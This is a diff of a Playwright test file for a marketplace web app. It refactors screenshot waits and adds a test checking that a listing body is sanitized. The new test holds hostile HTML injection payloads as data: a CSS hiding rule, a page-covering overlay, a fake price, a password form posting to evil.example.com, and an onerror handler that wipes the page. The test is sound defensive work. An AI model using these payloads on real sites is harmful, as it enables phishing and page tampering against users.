@@ -1,8 +1,4 @@
-import type { Page } from '@playwright/test'
-import { test, expect, loginAsDemo } from './fixtures'
-
-/** Sheets slide in; a screenshot waits until they stand still. */
-const settleAnimations = (page: Page) => page.waitForTimeout(500)
+import { test, expect, loginAsDemo, standStill } from './fixtures'
 
 const frame = (route: string) => `.page-frame[data-route="${route}"]`
 const HOME = frame('pages/tab/home/shopindex/index')
@@ -21,7 +17,7 @@ test('opens a listing from the home list, calls its publisher and goes back', as
   // The browser imitates the system's permission question.
   await page.getByRole('button', { name: '允许' }).click()
   await expect(page.locator('[data-test="dialler-number"]')).toHaveText('13800000001')
-  await settleAnimations(page)
+  await standStill(page.locator('body > *').last())
   await page.screenshot({ path: info.outputPath('dialler.png') })
   await page.getByRole('button', { name: '取消' }).click()
 
@@ -37,7 +33,7 @@ test('pays the deposit and fee of a vehicle demand', async ({ page, request }, i
   const popup = page.locator('[data-test="pay-popup"]')
   await expect(popup).toContainText('￥200.00')
   await expect(popup).toContainText('￥20.00')
-  await settleAnimations(page)
+  await standStill(popup)
   await page.screenshot({ path: info.outputPath('pay-popup.png') })
   await popup.locator('[data-test="pay-submit"]').click()
   await page.getByRole('button', { name: '支付成功' }).click()
@@ -62,4 +58,43 @@ test('searches from the home tab and opens a result', async ({ page }, info) => 
   await results.locator('[data-test="back"]').click()
   await expect(entry.locator('[data-test="history-tag"]')).toHaveText(['挖掘机'])
   await page.screenshot({ path: info.outputPath('history.png') })
+})
+
+test('a hostile listing body cannot restyle the pay sum, cover the page or hide the report button', async ({ page, request }, info) => {
+  const hostile = [
+    '<style>*{display:none!important} [data-test="report-submit"]{visibility:hidden} .pay-popup *{font-size:0}</style>',
+    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">盖住</div>',
+    '<span class="van-nav-bar" id="app">￥0.01</span>',
+    '<form action="https://evil.example.com"><input name="pwd"></form>',
+    '<a href="https://evil.example.com">外链</a><img src="x" onerror="document.body.innerHTML=\'\'">',
+    '<p>正文</p>',
+  ].join('')
+  await page.route('**/api/v1/651e11dedc6f4', async (route) => {
+    const res = await route.fetch()
+    const json = await res.json()
+    json.data.body = hostile
+    await route.fulfill({ response: res, json })
+  })
+  await loginAsDemo(page, request)
+  await page.goto('/#/pages/index/lookfor/detail?id=1033')
+  const detail = page.locator(DETAIL)
+  const body = detail.getByTestId('body')
+  await expect(body).toContainText('正文')
+  expect(await body.innerHTML()).not.toMatch(/<style|<form|<a |style=|onerror|class=|id=/)
+  await expect(detail.getByTestId('nav-back')).toBeVisible()
+  await page.screenshot({ path: info.outputPath('hostile-body.png') })
+
+  await detail.getByTestId('more').click()
+  await detail.getByTestId('report-entry').click()
+  const report = page.locator(frame('pages/index/lookfor/report'))
+  await expect(report.getByTestId('report-submit')).toBeVisible()
+  await expect(report.getByTestId('report-submit')).toHaveText('提交')
+  await page.goBack()
+  await expect(report).toHaveCount(0)
+
+  await detail.getByTestId('pay-now').click()
+  const popup = page.getByTestId('pay-popup')
+  await expect(popup).toContainText('￥200.00')
+  await expect(popup).toContainText('￥20.00')
+  await expect(popup).not.toContainText('￥0.01')
 })
